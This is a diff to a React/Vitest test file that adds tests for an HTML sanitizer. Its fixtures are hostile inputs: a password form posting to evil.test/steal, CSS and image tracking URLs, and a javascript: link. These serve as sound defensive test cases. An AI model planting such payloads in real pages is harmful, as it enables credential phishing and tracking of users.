@@ -1,7 +1,7 @@
 import { render } from '@testing-library/react';
 import { describe, expect, it } from 'vitest';
 
-import { SafeHtml } from './SafeHtml';
+import { SafeHtml, sanitizeHtml } from './SafeHtml';
 
 describe('SafeHtml', () => {
   it('keeps the markup of a translation and drops active content', () => {
@@ -16,5 +16,31 @@ describe('SafeHtml', () => {
     expect(container.querySelector('b')?.textContent).toBe('monde');
     expect(html).not.toMatch(/onerror|javascript:|<script/);
     expect(container.textContent).toBe('Bonjour mondego');
+  });
+});
+
+describe('sanitizeHtml', () => {
+  const servers = ['http://127.0.0.1:8787'];
+
+  it.each([
+    ['a form with a password field', '<form action="https://evil.test/steal"><input type="password" name="p"><button>Sign in</button></form>', /<form|<input|<button/],
+    ['a style with url(…)', '<p style="background:url(https://evil.test/t.png)">x</p>', /style|evil/],
+    ['a style element', '<style>p{background:url(https://evil.test/t.png)}</style><p>x</p>', /<style|evil/],
+    ['a picture from another host', '<img src="https://evil.test/pixel.png" alt="p">', /evil/],
+    ['a srcset naming another host', '<img srcset="http://127.0.0.1:8787/a.png 1x, https://evil.test/b.png 2x">', /evil/],
+    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', /javascript:/],
+    ['a select with options', '<select><option>1</option></select>', /<select|<option/],
+  ])('strips %s', (_n, html, gone) => {
+    const clean = sanitizeHtml(html, servers);
+    expect(clean).not.toMatch(gone);
+  });
+
+  it.each([
+    ['text markup', '<p>Bonjour <b>monde</b> <i>et</i> <a href="https://example.org/page">lien</a></p>'],
+    ['a picture from a server of the settings', '<img src="http://127.0.0.1:8787/uploads/a.png" alt="a">'],
+    ['a picture inline as data:', '<img src="data:image/png;base64,iVBORw0KGgo=" alt="d">'],
+    ['a list and a table', '<ul><li>one</li></ul><table><tbody><tr><td>1</td></tr></tbody></table>'],
+  ])('keeps %s', (_n, html) => {
+    expect(sanitizeHtml(html, servers)).toBe(html);
   });
 });
